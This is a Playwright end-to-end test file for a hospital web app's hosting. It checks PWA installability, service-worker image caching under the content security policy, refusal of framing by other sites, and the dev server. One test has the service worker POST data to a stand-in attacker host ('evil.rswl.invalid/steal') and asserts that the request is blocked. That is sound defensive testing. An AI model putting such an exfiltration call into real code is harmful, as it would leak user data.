import { type ChildProcess, spawn } from 'node:child_process';
import { chmodSync, mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { freePort, type RunningRelay, startNginx } from '../deploy/relay/run.ts';
import { writeStandalone } from '../deploy/web/render.ts';
import { offlineBuild } from '../scripts/offlinebuild';
import { DEMO, expect, test } from './fixtures';

// The web app as it is really hosted: a production build behind the shipped nginx configuration; and the
// development server of `npm start`.
const root = join(import.meta.dirname, '..');

test.describe('a production build behind the shipped nginx configuration', () => {
  let web: RunningRelay;
  let framer: Server;
  let framerUrl = '';

  let dist = '';

  test.beforeAll(async () => {
    test.setTimeout(180_000);
    // outside the work tree: nginx's workers, an unprivileged user, read it wherever the tree lies
    dist = mkdtempSync(join(tmpdir(), 'hosting-'));
    chmodSync(dist, 0o755);
    await offlineBuild(dist);
    web = await startNginx('web-e2e-', (dir, listen) => writeStandalone(dir, { root: dist, listen }));
    // another site that tries to show the app in a frame
    framer = createServer((_req, res) => {
      res.writeHead(200, { 'content-type': 'text/html' });
      res.end(`<!doctype html><iframe id="app" src="${web.url}/" width="400" height="800"></iframe>`);
    });
    await new Promise<void>((done) => framer.listen(0, '127.0.0.1', done));
    framerUrl = `http://127.0.0.1:${(framer.address() as { port: number }).port}/`;
  });

  test.afterAll(async () => {
    await web?.stop();
    await new Promise((done) => framer?.close(done));
    if (dist) rmSync(dist, { recursive: true, force: true });
  });

  test('Chromium finds the app installable, with the richer prompt data, and no header error', async ({
    playwright,
    launchOptions,
    viewport,
  }) => {
    // a profile of its own: Chromium offers no install in a private window (Playwright's default context)
    const profile = mkdtempSync(join(tmpdir(), 'hosting-profile-'));
    const context = await playwright.chromium.launchPersistentContext(profile, { ...launchOptions, viewport });
    try {
      const page = context.pages()[0] ?? (await context.newPage());
      const messages: string[] = [];
      page.on('console', (m) => messages.push(`${m.type()}: ${m.text()}`));
      await page.goto(`${web.url}/`);
      await expect(page.getByRole('button', { name: 'MASUK', exact: true })).toBeVisible({ timeout: 10_000 });
      await expect
        .poll(() => page.evaluate(async () => !!(await navigator.serviceWorker.getRegistration())?.active))
        .toBe(true);
      const cdp = await page.context().newCDPSession(page);
      expect((await cdp.send('Page.getInstallabilityErrors')).installabilityErrors).toEqual([]);
      const { errors, manifest } = (await cdp.send('Page.getAppManifest')) as {
        errors: unknown[];
        manifest?: {
          id?: string;
          scope?: string;
          description?: string;
          icons?: { url: string }[];
          screenshots?: { image: { url: string }; formFactor: string }[];
        };
      };
      expect(errors).toEqual([]);
      expect(manifest).toMatchObject({
        id: `${web.url}/`,
        scope: `${web.url}/`,
        description: expect.stringContaining('RS Wiratama Lingga'),
      });
      // Chromium's report leaves the icons' purposes out: the served file names the maskable one
      const served = (await (await page.request.get(`${web.url}/manifest.webmanifest`)).json()) as {
        icons: { src: string; purpose?: string }[];
      };
      const maskable = served.icons.find((i) => i.purpose === 'maskable');
      expect(manifest?.icons?.map((i) => i.url)).toContain(`${web.url}${maskable?.src}`);
      expect(manifest?.screenshots?.map((s) => s.formFactor)).toEqual(['kNarrow', 'kNarrow']);
      for (const url of [`${web.url}${maskable?.src}`, ...(manifest?.screenshots ?? []).map((s) => s.image.url)]) {
        const res = await page.request.get(url);
        expect([res.status(), res.headers()['content-type']]).toEqual([200, 'image/png']);
      }
      // the browser read every header it was given (an unknown feature of the permissions policy would show here)
      expect(messages.filter((m) => /permissions-policy|content security policy|refused/i.test(m))).toEqual([]);
    } finally {
      await context.close();
      rmSync(profile, { recursive: true, force: true });
    }
  });

  test("the service worker, under the server's policy, brings the app's pictures and another site's", async ({
    browser,
    viewport,
  }) => {
    const context = await browser.newContext({ viewport });
    // another site's picture, as the API's answers may name (the worker's own request is routed here)
    const picture = 'https://gambar.rswl.invalid/foto/profil.png';
    const png = readFileSync(join(dist, 'assets/logo/logo_sehati.png'));
    await context.route(picture, (route) => route.fulfill({ contentType: 'image/png', body: png }));
    let stolen = 0;
    await context.route('http://evil.rswl.invalid/**', (route) => {
      stolen++;
      return route.fulfill({ body: 'ok' });
    });
    try {
      const page = await context.newPage();
      const refused: string[] = [];
      page.on('console', (m) => {
        if (/content security policy|refused/i.test(m.text())) refused.push(m.text());
      });
      await page.goto(`${web.url}/`);
      await expect(page.getByRole('button', { name: 'MASUK', exact: true })).toBeVisible({ timeout: 10_000 });
      await expect.poll(() => page.evaluate(() => !!navigator.serviceWorker.controller)).toBe(true);
      // the worker itself runs under the policy: a connection elsewhere is refused before it leaves (the route
      // would answer it)
      const [worker] = context.serviceWorkers();
      const sent = await worker.evaluate(() =>
        fetch('http://evil.rswl.invalid/steal', { method: 'POST', body: 'x' }).then(
          () => 'sent',
          () => 'blocked',
        ),
      );
      expect([sent, stolen]).toEqual(['blocked', 0]);
      const width = await page.evaluate(async (src) => {
        const img = new Image();
        img.src = src;
        await img.decode().catch(() => undefined);
        return img.naturalWidth;
      }, picture);
      expect(width).toBeGreaterThan(0);
      // the worker fetched it (a connection of its own) and keeps it
      await expect
        .poll(() => page.evaluate(async (src) => !!(await (await caches.open('rswl-pictures')).match(src)), picture))
        .toBe(true);
      // the sign-in screen's own pictures, from this origin
      const own = await page.evaluate(() =>
        [...document.images]
          .filter((i) => i.src.startsWith(location.origin))
          .map((i) => ({ src: i.src, shown: i.complete && i.naturalWidth > 0 })),
      );
      expect(own.length).toBeGreaterThan(0);
      expect(own.filter((i) => !i.shown)).toEqual([]);
      expect(refused).toEqual([]);
    } finally {
      await context.close();
    }
  });

  test('no other site can show the app in a frame', async ({ page }) => {
    await page.goto(framerUrl);
    const frame = page.frameLocator('#app');
    // the frame is refused before the app's page is read: its splash never shows
    await expect(page.locator('#app')).toBeVisible();
    await expect
      .poll(() =>
        page
          .frames()
          .find((f) => f !== page.mainFrame())
          ?.url(),
      )
      .toMatch(/^chrome-error:/);
    await expect(frame.locator('#boot-splash')).toHaveCount(0);
  });
});

test.describe('the development server', () => {
  let vite: ChildProcess | undefined;
  let url = '';

  test.beforeAll(async () => {
    test.setTimeout(60_000);
    const port = await freePort();
    url = `http://127.0.0.1:${port}/`;
    vite = spawn(
      process.execPath,
      [join(root, 'node_modules/vite/bin/vite.js'), '--port', String(port), '--strictPort'],
      {
        cwd: root,
        env: {
          ...process.env,
          APP_PORT: String(port),
          VITE_API_URL: `${DEMO}/api/`,
          VITE_CLOUD_API_URL: `${DEMO}/cloud/api/`,
          VITE_PUSHER_HOST: '127.0.0.1',
          VITE_PUSHER_PORT: new URL(DEMO).port,
          VITE_HELP_URL: `${DEMO}/bantuan`,
        },
        stdio: ['pipe', 'ignore', 'inherit'],
      },
    );
    await expect.poll(async () => (await fetch(url).catch(() => undefined))?.status, { timeout: 30_000 }).toBe(200);
  });

  test.afterAll(async () => {
    if (vite && vite.exitCode === null) {
      const exited = new Promise((done) => vite?.once('exit', done));
      vite.kill('SIGTERM');
      await exited;
    }
  });

  test('registers no service worker: one log line, no console error', async ({ page }) => {
    const lines: { type: string; text: string }[] = [];
    page.on('console', (m) => lines.push({ type: m.type(), text: m.text() }));
    await page.goto(url);
    await expect(page.getByRole('button', { name: 'MASUK', exact: true })).toBeVisible({ timeout: 20_000 });
    await expect
      .poll(() => lines.filter((l) => l.text === 'Notifications: no service worker on the development server'))
      .toHaveLength(1);
    expect(lines.filter((l) => l.type === 'error')).toEqual([]);
    expect(await page.evaluate(async () => (await navigator.serviceWorker.getRegistrations()).length)).toBe(0);
  });
});
